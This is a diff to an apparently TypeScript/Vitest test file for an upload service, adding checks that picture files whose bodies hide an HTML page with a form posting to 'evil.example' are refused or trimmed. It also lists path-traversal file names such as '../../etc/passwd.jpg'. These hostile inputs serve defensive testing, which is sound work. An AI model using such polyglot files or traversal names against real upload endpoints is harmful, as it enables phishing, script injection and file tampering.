@@ -1,11 +1,14 @@
 import fs from 'node:fs'
+import zlib from 'node:zlib'
 import os from 'node:os'
 import path from 'node:path'
 import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
 import { mainServiceBase, uploadPath } from '@lanhe/contract'
 import type { App } from '../src/app'
-import { sniff } from '../src/domains/media/sniff'
+import { soundVideoHead, sniff } from '../src/domains/media/sniff'
+import { soundPicture } from '../src/domains/media/pictures'
 import { parseRange } from '../src/domains/media'
+import { box, heicContainer, samplePictures } from './fixtures'
 import { createUser, databases, makeApp } from './helpers'
 
 const url = mainServiceBase + uploadPath
@@ -20,13 +23,11 @@ const ftyp = (major: string, ...compatible: string[]) => {
   const size = 8 + brands.length
   return Buffer.concat([Buffer.from([0, 0, 0, size]), Buffer.from('ftyp' + brands, 'latin1')])
 }
+const pictures = await samplePictures()
 const samples = {
-  jpeg: pad([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46]),
-  png: pad([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
-  gif: pad('GIF89a'),
-  webp: pad('RIFF\x10\x00\x00\x00WEBPVP8 '),
-  heic: pad(ftyp('heic', 'mif1', 'heic')),
-  heifWithHeic: pad(ftyp('mif1', 'mif1', 'heic')),
+  ...pictures,
+  heic: heicContainer(),
+  heifWithHeic: heicContainer(undefined, 'mif1'),
   mp4: pad(ftyp('isom', 'isom', 'iso2', 'avc1', 'mp41')),
   mov: pad(ftyp('qt  ', 'qt  ')),
   movNoFtyp: pad('\x00\x00\x00\x08wide\x00\x00\x00\x00mdat'),
@@ -91,6 +92,100 @@ describe('sniffing', () => {
     ['three bytes of JPEG-ish text', Buffer.from([0xff, 0xd8])],
   ])('%s is refused', (_, bytes) => {
     expect(sniff(bytes)).toBeNull()
+  })
+})
+
+const page = Buffer.from('<!doctype html><form action="https://evil.example"><input name=p></form>')
+const cat = (...parts: (Buffer | string)[]) =>
+  Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : p)))
+
+/** Where a JPEG's first scan data starts: everything before it is header. */
+function scanStart(jpeg: Buffer) {
+  let i = 2
+  while (jpeg[i + 1] !== 0xda) i += 2 + jpeg.readUInt16BE(i + 2)
+  return i + 2 + jpeg.readUInt16BE(i + 2)
+}
+/** A PNG chunk with its checksum. */
+function chunk(type: string, data: Buffer) {
+  const body = cat(type, data)
+  const out = Buffer.alloc(body.length + 8)
+  out.writeUInt32BE(data.length, 0)
+  body.copy(out, 4)
+  out.writeUInt32BE(zlib.crc32(body), body.length + 4)
+  return out
+}
+const { jpeg, png, gif, webp } = pictures
+const pngHeader = png.subarray(0, 33)
+const iend = png.subarray(png.length - 12)
+const heicFtyp = box('ftyp', 'heic', Buffer.alloc(4), 'mif1', 'heic')
+const fullBox = (type: string, ...body: (Buffer | string)[]) => box(type, Buffer.alloc(4), ...body)
+
+describe('the picture check', () => {
+  it.each([
+    ['JPEG', 'jpg', jpeg],
+    ['PNG', 'png', png],
+    ['GIF', 'gif', gif],
+    ['WebP', 'webp', webp],
+    ['HEIC', 'heic', heicContainer()],
+  ])('keeps a sound %s as it is', async (_, ext, bytes) => {
+    const type = sniff(bytes)!
+    expect(type.ext).toBe(ext)
+    expect((await soundPicture(type, bytes))?.equals(bytes)).toBe(true)
+  })
+
+  it.each([
+    ['a JPEG header with a page for a body', cat(jpeg.subarray(0, 20), page)],
+    ['a JPEG whose scan data is a page', cat(jpeg.subarray(0, scanStart(jpeg)), page, '\xff\xd9')],
+    ['a JPEG cut short', jpeg.subarray(0, jpeg.length - 40)],
+    [
+      'a JPEG without a frame header',
+      cat('\xff\xd8\xff\xda\x00\x08\x01\x01\x00\x00\x3f\x00', page),
+    ],
+    ['a PNG header with a page for a body', cat(pngHeader, page)],
+    ['a PNG whose image data is a page', cat(pngHeader, chunk('IDAT', page), iend)],
+    ['a PNG with a forged size', cat(png.subarray(0, 18), '\xff', png.subarray(19))],
+    ['a PNG without image data', cat(pngHeader, iend)],
+    ['a GIF header with a page for a body', cat(gif.subarray(0, 13), page)],
+    ['a GIF cut short', gif.subarray(0, gif.length - 3)],
+    ['a WebP header with a page for a body', cat(webp.subarray(0, 12), page)],
+    ['a WebP shorter than it says', webp.subarray(0, webp.length - 10)],
+    ['an HEIC header with a page for a body', cat(heicFtyp, page)],
+    ['an HEIC without its meta box', cat(heicFtyp, box('mdat', page))],
+    [
+      'an HEIC whose meta box is not a picture',
+      cat(heicFtyp, fullBox('meta', fullBox('hdlr', Buffer.alloc(4), 'vide', Buffer.alloc(13)))),
+    ],
+    ['an HEIC with a box running past the end', heicContainer().subarray(0, 150)],
+  ])('refuses %s', async (_, bytes) => {
+    const type = sniff(bytes)
+    expect(type?.kind).toBe('image')
+    expect(await soundPicture(type!, bytes)).toBeNull()
+  })
+
+  it.each([
+    ['JPEG', jpeg],
+    ['PNG', png],
+    ['GIF', gif],
+  ])('stores a %s without what was appended after its end', async (_, bytes) => {
+    const r = await soundPicture(sniff(bytes)!, cat(bytes, page))
+    expect(r?.equals(bytes)).toBe(true)
+  })
+
+  it.each([
+    ['an MP4', samples.mp4, true],
+    ['a QuickTime movie', samples.mov, true],
+    ['a QuickTime movie without ftyp', samples.movNoFtyp, true],
+    ['a WebM', samples.webm, true],
+    ['an ftyp box cut inside a brand', pad(cat('\x00\x00\x00\x12ftypisom\x00\x00\x00\x00ab'))],
+    ['an ftyp box of 4 GB', pad(cat('\xff\xff\xff\xf0ftypisom\x00\x00\x00\x00'))],
+    [
+      'a Matroska file that names webm later on',
+      pad('\x1a\x45\xdf\xa3\x90\x42\x86\x81\x01\x42\x82\x88matroska webm'),
+    ],
+  ])('checks the container header of %s', (_, bytes, sound = false) => {
+    const type = sniff(bytes)
+    expect(type?.kind).toBe('video')
+    expect(soundVideoHead(type!, bytes)).toBe(sound)
   })
 })
 
@@ -191,8 +286,9 @@ describe.each(databases)('uploads on %s', (kind) => {
     ['two files', [file(samples.jpeg), file(samples.png, 'b.png')], 'owner', 400],
     ['an empty file', [file('')], 'owner', 400],
     ['a page dressed as a picture', [file(pad('<html><script>x</script>'))], 'owner', 415],
+    ['a JPEG header with a page for a body', [file(cat(jpeg.subarray(0, 20), page))], 'owner', 415],
     ['a PDF', [file(pad('%PDF-1.4'), 'a.pdf', 'application/pdf')], 'owner', 415],
-    ['a picture over its limit', [file(pad([0xff, 0xd8, 0xff], 1001))], 'owner', 413],
+    ['a picture over its limit', [file(pad(jpeg, 1001))], 'owner', 413],
     ['a video over its limit', [file(pad(ftyp('mp42'), 5001), 'v.mp4')], 'owner', 413],
     ['a name with folders', [file(samples.jpeg, '../../etc/passwd.jpg')], 'owner', 400],
     ['a Windows path', [file(samples.jpeg, 'C:\\Users\\me\\a.jpg')], 'owner', 400],
@@ -205,9 +301,11 @@ describe.each(databases)('uploads on %s', (kind) => {
     expect(stored()).toEqual([])
   })
 
-  it('a picture exactly at its limit passes', async () => {
-    const r = await upload([file(pad([0xff, 0xd8, 0xff], 1000))])
+  it('a picture exactly at its limit passes, stored without the bytes after its end', async () => {
+    const r = await upload([file(pad(jpeg, 1000))])
     expect(r.body.code).toBe(200)
+    const res = await app.inject({ method: 'GET', url: new URL(r.body.data).pathname })
+    expect(res.rawPayload.equals(jpeg)).toBe(true)
   })
 
   it('refuses a form body that is not multipart', async () => {
